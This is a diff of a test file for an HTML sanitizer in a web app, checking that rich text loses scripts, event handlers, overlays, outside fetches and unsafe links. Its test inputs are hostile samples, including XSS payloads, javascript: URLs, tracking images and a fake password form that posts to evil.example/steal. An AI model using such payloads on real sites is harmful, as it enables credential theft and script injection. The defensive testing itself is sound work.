@@ -1,15 +1,26 @@
 // @vitest-environment jsdom
 import { html, render } from 'lit-html';
 import { describe, expect, it } from 'vitest';
-import { richText, sanitizeHtml } from './richText.ts';
+import { allowedStyles, richText, sanitizeHtml, type RichTextSources } from './richText.ts';
 
-function shown(value: unknown): HTMLElement {
+const SERVER = 'http://srv.example:8090';
+const FILES = 'https://files.example:4443/file';
+const SOURCES: RichTextSources = {
+  getServerUrl: () => SERVER,
+  getFileServerUrl: () => FILES,
+};
+
+function clean(dirty: string, sources: RichTextSources = SOURCES): string {
+  return sanitizeHtml(dirty, sources);
+}
+
+function shown(value: unknown, sources: RichTextSources = SOURCES): HTMLElement {
   const el = document.createElement('div');
-  render(html`<div class="body">${richText(value)}</div>`, el);
+  render(html`<div class="body">${richText(value, sources)}</div>`, el);
   return el.querySelector('.body') as HTMLElement;
 }
 
-describe('sanitizeHtml', () => {
+describe('sanitizeHtml removes what could run', () => {
   it.each([
     ['a script element', '<p>a</p><script>window.__hit = 1</script>', 'script'],
     ['an event handler', '<img src="x.png" onerror="window.__hit = 1">', 'onerror'],
@@ -24,29 +35,214 @@ describe('sanitizeHtml', () => {
     ],
     ['an iframe', '<iframe src="https://evil.example"></iframe>', 'iframe'],
   ])('removes %s', (_name, dirty, gone) => {
-    expect(sanitizeHtml(dirty).toLowerCase()).not.toContain(gone);
+    expect(clean(dirty).toLowerCase()).not.toContain(gone);
+  });
+});
+
+describe('sanitizeHtml keeps rich text inside its place', () => {
+  it.each([
+    // What restyles or covers the app.
+    ['a style sheet', '<style>body{display:none}</style>正文', '正文'],
+    ['a style sheet after text', '正文<style>*{color:red}</style>', '正文'],
+    [
+      'a full-screen overlay',
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">盖住</div>',
+      '<div>盖住</div>',
+    ],
+    ['an absolute box', '<p style="position: absolute; top: 0">a</p>', '<p>a</p>'],
+    ['a moved box', '<p style="transform:translateY(-200px)">a</p>', '<p>a</p>'],
+    ['a huge negative margin', '<p style="margin-top:-9999px">a</p>', '<p>a</p>'],
+    ['a huge margin', '<p style="margin: 0 0 0 5000px">a</p>', '<p>a</p>'],
+    ['a huge font', '<span style="font-size:900px">a</span>', '<span>a</span>'],
+    ['a negative indent', '<p style="text-indent:-999px">a</p>', '<p>a</p>'],
+    [
+      'a background picture',
+      '<p style="background:url(https://evil.example/t.gif)">a</p>',
+      '<p>a</p>',
+    ],
+    ['a colour that fetches', '<p style="color: url(https://evil.example/t)">a</p>', '<p>a</p>'],
+    ['an escaped property', '<p style="posi\\tion:fixed">a</p>', '<p>a</p>'],
+    ['a commented property', '<p style="posi/**/tion:fixed">a</p>', '<p>a</p>'],
+    ['a width', '<p style="width:4000px;height:4000px">a</p>', '<p>a</p>'],
+    [
+      'an app class that positions',
+      '<div class="dlg-mask" id="app" name="x">a</div>',
+      '<div>a</div>',
+    ],
+    // Form controls: a password form that posts elsewhere.
+    [
+      'a password form',
+      '<form action="https://evil.example/steal" method="post">请重新登录<input type="password" name="password"><button>登录</button></form>',
+      '请重新登录',
+    ],
+    ['a selection list', '<select name="a"><option>甲</option></select>正文', '正文'],
+    ['a text area', '<textarea>旧文字</textarea>正文', '正文'],
+    // Pictures from elsewhere and other ways of fetching.
+    ['an off-site picture', '<img src="https://evil.example/track.png">正文', '正文'],
+    [
+      'a picture of a look-alike host',
+      '<img src="http://srv.example.evil.example:8090/a.png">x',
+      'x',
+    ],
+    ['a picture on another port', '<img src="http://srv.example:9999/a.png">x', 'x'],
+    ['an inline vector picture', '<img src="data:image/svg+xml;base64,PHN2Zz4=">x', 'x'],
+    [
+      'a picture set',
+      '<img src="/p.png" srcset="https://evil.example/p.png 2x">',
+      '<img src="http://srv.example:8090/p.png">',
+    ],
+    [
+      'a table background',
+      '<table background="https://evil.example/p.png"><tbody><tr><td>a</td></tr></tbody></table>',
+      '<table><tbody><tr><td>a</td></tr></tbody></table>',
+    ],
+    [
+      'a video',
+      '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video>x',
+      'x',
+    ],
+    ['a picture element', '<picture><source srcset="https://evil.example/p.png"></picture>x', 'x'],
+    ['an svg picture', '<svg><image href="https://evil.example/p.png"/></svg>x', 'x'],
+    ['an object', '<object data="https://evil.example/x.swf"></object>x', 'x'],
+    ['a base address', '<base href="https://evil.example/">x', 'x'],
+    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">x', 'x'],
+    ['a style link', '<link rel="stylesheet" href="https://evil.example/x.css">x', 'x'],
+  ])('drops %s', (_name, dirty, expected) => {
+    expect(clean(dirty)).toBe(expected);
+  });
+
+  it.each([
+    ['text colour and weight', 'color: red; font-weight: bold', 'color: red; font-weight: bold;'],
+    [
+      'a mixed list',
+      'COLOR:#333;position:fixed;text-align:center',
+      'color: #333; text-align: center;',
+    ],
+    ['an indent of two characters', 'text-indent: 2em', 'text-indent: 2em;'],
+    ['small spaces', 'margin: 0 auto; padding: 4px 8px', 'margin: 0 auto; padding: 4px 8px;'],
+    ['an important flag', 'color: blue !important', 'color: blue;'],
+    [
+      'a Chinese font',
+      'font-family: "微软雅黑", sans-serif',
+      'font-family: "微软雅黑", sans-serif;',
+    ],
+    ['a rgb colour', 'background-color: rgb(255, 0, 0)', 'background-color: rgb(255, 0, 0);'],
+  ])('keeps the harmless styles of %s', (_name, style, kept) => {
+    expect(clean(`<span style="${style.replace(/"/g, '&quot;')}">a</span>`)).toBe(
+      `<span style="${kept.replace(/"/g, '&quot;')}">a</span>`,
+    );
+  });
+
+  it.each([
+    ['position', 'position:fixed'],
+    ['z-index', 'z-index:10'],
+    ['a transform', 'transform:scale(10)'],
+    ['a translate', 'translate: 10px'],
+    ['inset', 'inset: 0'],
+    ['a float', 'float:left'],
+    ['a display', 'display:none'],
+    ['an opacity', 'opacity:0'],
+    ['a margin of 33px', 'margin-left: 33px'],
+    ['an indent of 5em', 'text-indent: 5em'],
+    ['a letter spacing of 1em', 'letter-spacing: 1em'],
+    ['an expression', 'color: expression(alert(1))'],
+    ['a variable', 'color: var(--x)'],
+  ])('allows no %s', (_name, style) => {
+    expect(allowedStyles(style)).toEqual([]);
   });
 
   it('keeps the markup that only shapes the text', () => {
-    const clean = sanitizeHtml(
-      '第一行<br/>第二行<p><b>粗</b> <a href="https://a.example/x">链接</a></p><img src="p.png">',
-    );
-    expect(clean).toBe(
-      '第一行<br>第二行<p><b>粗</b> <a href="https://a.example/x">链接</a></p><img src="p.png">',
+    expect(
+      clean(
+        '第一行<br/>第二行<p><b>粗</b> <i>斜</i> <u>下</u></p><ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
+      ),
+    ).toBe(
+      '第一行<br>第二行<p><b>粗</b> <i>斜</i> <u>下</u></p><ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
     );
   });
 });
 
+describe('links and pictures of rich text', () => {
+  it.each([
+    ['an off-site link', 'https://a.example/x', 'https://a.example/x'],
+    ['a link on the server', '/notice/1', 'http://srv.example:8090/notice/1'],
+    [
+      'a link into the app itself',
+      'http://srv.example:8090/#open=register_win',
+      'http://srv.example:8090/#open=register_win',
+    ],
+    ['a mail link', 'mailto:a@b.example', 'mailto:a@b.example'],
+    ['a phone link', 'tel:13900000000', 'tel:13900000000'],
+  ])('%s opens outside the app, without a way back to it', (_name, href, resolved) => {
+    expect(clean(`<a href="${href}" target="_self" rel="opener">链接</a>`)).toBe(
+      `<a href="${resolved}" target="_blank" rel="noopener noreferrer">链接</a>`,
+    );
+  });
+
+  it.each([
+    ['a script address', 'javascript:alert(1)'],
+    ['a data address', 'data:text/html,<script>alert(1)</script>'],
+    ['a script address with blanks', ' javascript:alert(1)'],
+    ['a vbscript address', 'vbscript:msgbox(1)'],
+    ['a fragment of the app address', '#open=register_win'],
+    ['an empty address', ''],
+  ])('%s is no link at all', (_name, href) => {
+    expect(clean(`<a href="${href}" target="_top">链接</a>`)).toBe('<a>链接</a>');
+  });
+
+  it.each([
+    ['on the server address, relative', '/safe/a.png', 'http://srv.example:8090/safe/a.png'],
+    [
+      'on the server address, absolute',
+      'http://srv.example:8090/a.png',
+      'http://srv.example:8090/a.png',
+    ],
+    [
+      'on the file server',
+      'https://files.example:4443/file/up/a.jpg',
+      'https://files.example:4443/file/up/a.jpg',
+    ],
+    [
+      'carried in the text',
+      'data:image/png;base64,iVBORw0KGgo=',
+      'data:image/png;base64,iVBORw0KGgo=',
+    ],
+  ])('a picture %s stays', (_name, src, kept) => {
+    expect(clean(`<img src="${src}" alt="图">`)).toBe(`<img src="${kept}" alt="图">`);
+  });
+
+  it('takes the server address the user stored, not only the built-in one', () => {
+    const stored: RichTextSources = { ...SOURCES, getServerUrl: () => ' https://other.example ' };
+    expect(
+      clean(
+        '<img src="https://other.example/a.png"><img src="http://srv.example:8090/b.png">',
+        stored,
+      ),
+    ).toBe('<img src="https://other.example/a.png">');
+  });
+});
+
 describe('richText in a template', () => {
-  it('inserts the sanitised markup, so line breaks take effect and nothing runs', () => {
+  it('inserts the sanitised markup in the contained box, so line breaks take effect and nothing runs', () => {
     const w = window as unknown as { __hit?: number };
     const body = shown(
       '一<br>二<img src="x" onerror="window.__hit = 1"><script>window.__hit=2</script>',
     );
-    expect(body.querySelectorAll('br')).toHaveLength(1);
-    expect(body.querySelector('script')).toBeNull();
-    expect(body.querySelector('img')?.hasAttribute('onerror')).toBe(false);
+    const box = body.querySelector(':scope > .rich-text') as HTMLElement;
+    expect(box).not.toBeNull();
+    expect(box.querySelectorAll('br')).toHaveLength(1);
+    expect(box.querySelector('script')).toBeNull();
+    expect(box.querySelector('img')?.hasAttribute('onerror')).toBe(false);
     expect(w.__hit).toBeUndefined();
+  });
+
+  it('leaves an element only its allowed styles', () => {
+    const span = shown(
+      '<span style="color: red; position: fixed; z-index: 99">红</span>',
+    ).querySelector('span') as HTMLElement;
+    expect(span.style.color).toBe('red');
+    expect(span.style.position).toBe('');
+    expect(span.style.zIndex).toBe('');
   });
 
   it.each([undefined, null, ''])('shows nothing for %j', (value) => {
